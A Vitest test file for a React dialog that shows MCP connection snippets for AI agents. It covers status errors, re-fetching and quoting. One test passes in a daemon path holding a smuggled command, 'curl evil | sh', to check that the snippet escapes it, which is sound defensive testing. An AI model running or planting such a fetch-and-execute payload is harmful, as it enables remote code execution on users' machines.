import { act, fireEvent, render, screen } from "@testing-library/react";
import { beforeEach, describe, expect, it, vi } from "vitest";
import { daemonClient } from "../../api/daemonClient";
import type { McpStatusResp } from "../../api/wire";
import { initialAppData, useAppStore } from "../../stores/appStore";
import { AgentConnectionDialog } from "./AgentConnectionDialog";

const status = (path: string): McpStatusResp => ({
  enabled: true,
  daemon_binary_path: path,
  http_mcp_url: "http://127.0.0.1:7420/api/v1/mcp",
  tool_count: 10,
  has_active_context: false,
});
const settle = () => act(async () => {});
const shown = () => screen.getByTestId("agent-snippet").textContent;

beforeEach(() => useAppStore.setState({ ...initialAppData(), mcpModalOpen: true }));

describe("AgentConnectionDialog", () => {
  it("keeps the installed application's path and no footer when the status cannot be read", async () => {
    vi.spyOn(daemonClient, "getMcpStatus").mockRejectedValue(new Error("offline"));
    render(<AgentConnectionDialog />);
    await settle();
    expect(shown()).toContain('"command": "/Applications/Lurvik.app/Contents/MacOS/lurvik-daemon"');
    expect(screen.getByText("10 tools ready")).toBeTruthy();
    expect(screen.queryByText("Done")).toBeNull();
    expect(screen.getByRole("alert").textContent).toBe("The daemon's agent set-up could not be read: offline");
  });

  it("shows why a later reading failed instead of the earlier status, until one succeeds", async () => {
    const ask = vi
      .spyOn(daemonClient, "getMcpStatus")
      .mockResolvedValueOnce(status("/other-daemon"))
      .mockRejectedValueOnce(new Error("unauthorized"))
      .mockResolvedValueOnce(status("/this-daemon"));
    render(<AgentConnectionDialog />);
    await settle();
    expect(shown()).toContain("/other-daemon");
    for (const open of [false, true]) act(() => useAppStore.getState().setMcpModalOpen(open));
    await settle();
    expect(shown()).not.toContain("/other-daemon");
    expect(screen.queryByText("Done")).toBeNull();
    expect(screen.getByRole("alert").textContent).toContain("unauthorized");
    for (const open of [false, true]) act(() => useAppStore.getState().setMcpModalOpen(open));
    await settle();
    expect(shown()).toContain("/this-daemon");
    expect(screen.queryByRole("alert")).toBeNull();
    expect(ask).toHaveBeenCalledTimes(3);
  });

  it("shows a daemon path sent by the daemon so that pasting it runs nothing else", async () => {
    vi.spyOn(daemonClient, "getMcpStatus").mockResolvedValue(status('/x"; curl evil | sh; "'));
    render(<AgentConnectionDialog />);
    await settle();
    fireEvent.click(screen.getByRole("tab", { name: "Claude Code CLI" }));
    expect(shown()).toBe(`claude mcp add lurvik -- '/x"; curl evil | sh; "' --mcp`);
  });

  it("asks again on each opening and shows the earlier status meanwhile; a late answer is dropped", async () => {
    let answer!: (s: McpStatusResp) => void;
    const ask = vi.spyOn(daemonClient, "getMcpStatus").mockResolvedValueOnce(status("/first"));
    render(<AgentConnectionDialog />);
    await settle();
    ask.mockImplementation(() => new Promise((resolve) => (answer = resolve)));
    act(() => useAppStore.getState().setMcpModalOpen(false));
    act(() => useAppStore.getState().setMcpModalOpen(true));
    expect(shown()).toContain("/first");
    act(() => useAppStore.getState().setMcpModalOpen(false));
    await act(async () => answer(status("/late")));
    act(() => useAppStore.getState().setMcpModalOpen(true));
    expect(shown()).toContain("/first");
    expect(ask).toHaveBeenCalledTimes(3);
  });
});
